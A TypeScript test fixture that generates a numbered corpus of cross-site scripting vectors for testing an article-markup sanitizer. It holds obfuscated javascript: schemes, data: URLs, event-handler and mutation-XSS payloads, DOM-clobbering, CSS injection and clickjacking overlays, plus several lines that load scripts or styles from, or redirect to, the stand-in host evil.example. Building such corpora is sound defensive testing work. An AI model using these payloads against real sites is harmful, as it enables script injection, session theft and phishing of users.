/**
 * Markup meant to run script, leave the page or reach another host once shown as an
 * article. Every vector that could run calls `__xss(id)`; the rest are caught by what
 * must never survive in the cleaned markup (see the journey that renders them).
 */

/** Ways of writing "javascript:" that browsers have accepted in one place or another. */
const javascriptSchemes = [
  'javascript:',
  'JaVaScRiPt:',
  ' javascript:',
  '\tjavascript:',
  'java\tscript:',
  'java&#x09;script:',
  'java&#10;script:',
  '&#106;avascript:',
  '&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;',
  'javascript&colon;',
  'jav&#x0D;ascript:',
  '&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058',
  'javascript://%0a',
  '\u0001javascript:',
];

/** Where a link-like attribute carries an address. */
const addressCarriers: ((url: string) => string)[] = [
  (url) => `<a href="${url}">领取优惠</a>`,
  (url) =>
    `<img src="m.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,99,99" href="${url}"></map>`,
  (url) => `<svg><a xlink:href="${url}"><text x="1" y="9">点我</text></a></svg>`,
  (url) => `<iframe src="${url}"></iframe>`,
  (url) => `<form action="${url}"><button>提交</button></form>`,
  (url) => `<button formaction="${url}">提交</button>`,
  (url) => `<object data="${url}"></object>`,
  (url) => `<embed src="${url}">`,
];

/**
 * Unlike the scheme prefixes above, which get a call appended, these are complete addresses and go
 * into the carriers as they are. None holds the `ID` marker, so numbering leaves their text alone.
 * Those that call the probe pass a fixed 0, which can't be mistaken for a vector's number because
 * numbering starts at 1. The walk over the cleaned markup still names the exact vector, since it
 * labels each problem with the entry's id and not with the argument of the call.
 */
const otherSchemes = [
  'vbscript:msgbox(1)',
  'data:text/html,<script>parent.__xss(0)</script>',
  'data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194c3MoMCk8L3NjcmlwdD4=',
  'data:image/svg+xml,<svg onload="parent.__xss(0)"/>',
  'livescript:__xss(0)',
];

/** Vectors that run as soon as they are in the page, or on the first interaction. */
const handlers = [
  '<img src=x onerror=__xss(ID)>',
  '<img/src/onerror=__xss(ID)>',
  '<img src="x" onerror="&#95;&#95;xss(ID)">',
  '<IMG SRC=x ONERROR="__xss(ID)">',
  '<img src=`x` onerror=__xss(ID)>',
  '<svg onload=__xss(ID)>',
  '<svg><animate onbegin=__xss(ID) attributeName=x dur=1s>',
  '<svg><set attributeName="onmouseover" to="__xss(ID)"/></svg>',
  '<svg><script>__xss(ID)</script></svg>',
  '<svg><foreignObject><img src=x onerror=__xss(ID)></foreignObject></svg>',
  '<svg><style><img src=x onerror=__xss(ID)></style></svg>',
  '<svg></p><style><a id="</style><img src=x onerror=__xss(ID)>">',
  '<math><mtext><table><mglyph><style><img src=x onerror=__xss(ID)>',
  '<math><mi><svg><mtext><img src=x onerror=__xss(ID)></mtext></svg></mi></math>',
  '<math href="javascript:__xss(ID)"><mi>x</mi></math>',
  '<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=__xss(ID)>',
  '<noscript><p title="</noscript><img src=x onerror=__xss(ID)>"></noscript>',
  '<template><img src=x onerror=__xss(ID)></template>',
  '<template><script>__xss(ID)</script></template><div>x</div>',
  '<script>__xss(ID)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<script>/*</script><img src=x onerror=__xss(ID)>*/</script>',
  '<body onload=__xss(ID)>',
  '<details open ontoggle=__xss(ID)>',
  '<video><source onerror=__xss(ID)></video>',
  '<audio src=x onerror=__xss(ID)>',
  '<video poster=javascript:__xss(ID)//></video>',
  '<input autofocus onfocus=__xss(ID)>',
  '<select autofocus onfocus=__xss(ID)></select>',
  '<textarea autofocus onfocus=__xss(ID)></textarea>',
  '<keygen autofocus onfocus=__xss(ID)>',
  '<marquee onstart=__xss(ID)>x</marquee>',
  '<div onmouseover="__xss(ID)">悬停</div>',
  '<p onclick=__xss(ID)>点我</p>',
  '<a onfocus=__xss(ID) autofocus href="https://example.com/">x</a>',
  '<iframe srcdoc="<script>parent.__xss(ID)</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=parent.__xss(ID)&gt;"></iframe>',
  '<frameset onload=__xss(ID)></frameset>',
  '<object data="data:text/html,<script>parent.__xss(ID)</script>"></object>',
  '<embed src="data:text/html,<script>parent.__xss(ID)</script>">',
  '<isindex action=javascript:__xss(ID) type=image>',
  '<meta http-equiv="refresh" content="0;url=javascript:__xss(ID)">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<meta charset="x-imap4-modified-utf7">',
  '<base href="javascript:__xss(ID)//">',
  '<base href="https://evil.example/"><a href="x">相对链接</a>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<link rel="import" href="data:text/html,<script>parent.__xss(ID)</script>">',
  '<style>@import "https://evil.example/x.css";</style>',
  '<style>body{background:url("javascript:__xss(ID)")}</style>',
  '<div style="background:url(javascript:__xss(ID))">x</div>',
  '<div style="background-image:url(https://evil.example/track.gif)">x</div>',
  '<div style="width:expression(__xss(ID))">x</div>',
  '<div style="behavior:url(x.htc)">x</div>',
  '<div style="-moz-binding:url(x.xml#xss)">x</div>',
  '<div style="background:\\75\\72\\6c(https://evil.example/t.gif)">x</div>',
  '<a href="https://evil.example/" style="position:fixed;inset:0;z-index:99999">请重新登录</a>',
  '<div style="position:absolute;top:0;left:0;width:100%;height:100%">遮罩</div>',
  '<table background="javascript:__xss(ID)"><tr><td>x</td></tr></table>',
  '<img src="javascript:__xss(ID)">',
  '<img dynsrc="javascript:__xss(ID)">',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<a href="#" id="x" name="x"><img name="getElementById"></a>',
  '<form id="__proto__"><input name="x"></form>',
  '<img src=x id=location>',
  '<a rel="opener" target="_blank" href="https://evil.example/">新窗口</a>',
  '<xss onafterscriptexecute=__xss(ID)><script>1</script>',
  '<svg><discard onbegin=__xss(ID)>',
  '<div id="d" popover onbeforetoggle=__xss(ID)>x</div>',
  '<!--<img src=x onerror=__xss(ID)>-->',
  '<![CDATA[<img src=x onerror=__xss(ID)>]]>',
  '<?xml-stylesheet href="javascript:__xss(ID)"?>',
  '<img src="x" onerror="__xss(ID)"//',
  '<<img src=x onerror=__xss(ID)//<',
  '<img """><script>__xss(ID)</script>">',
  '<scr<script>ipt>__xss(ID)</scr</script>ipt>',
];

/** The corpus: each vector with its own id, so a hit names what ran. */
export function xssVectors(): { id: number; html: string }[] {
  // Order matters here, because a vector's id is nothing more than its place in this list. The
  // scheme and carrier pairs take 1 to 112, the other addresses 113 to 132, and the handlers
  // follow from 133. Adding a scheme moves every later group up by eight, so an id from an earlier
  // run may then point at different markup.
  const vectors: string[] = [];
  for (const scheme of javascriptSchemes) {
    // Fourteen schemes times eight carriers give 112 vectors. Schemes are the outer loop, so each
    // one fills eight neighbouring ids: `java&#x09;script:` is sixth in its list and takes 41 to
    // 48, with 41 the plain link and 48 the embed. The `ID` marker is still literal text at this
    // point, as the final number is not known until the list is complete. For the scheme ending in
    // `//%0a`, the encoded line break ends the comment that the slashes open, which leaves the
    // appended call as live code.
    for (const carrier of addressCarriers) vectors.push(carrier(`${scheme}__xss(ID)`));
  }
  for (const url of otherSchemes) {
    // The slice picks carriers by position: the plain link, the image map area, the SVG link and
    // the iframe. Five addresses times four carriers add 20 vectors. Reordering the carrier list,
    // or inserting one near its front, silently changes which elements these addresses are tried
    // in.
    for (const carrier of addressCarriers.slice(0, 4)) vectors.push(carrier(url));
  }
  // These are whole pieces of markup that bring their own elements, so they skip the carriers and
  // each adds exactly one vector.
  vectors.push(...handlers);
  // Numbering waits until all groups are joined, so ids are unique and run from 1 without gaps.
  // The first handler sits at index 132, so it gets id 133 and its markup becomes `<img src=x
  // onerror=__xss(133)>`. The replacement is case-sensitive, which leaves lower-case `id`
  // attributes such as `id="x"` untouched. It also replaces the two capitals wherever they stand,
  // so a new vector must not contain them for another purpose.
  return vectors.map((html, index) => ({
    id: index + 1,
    html: html.replaceAll('ID', String(index + 1)),
  }));
}
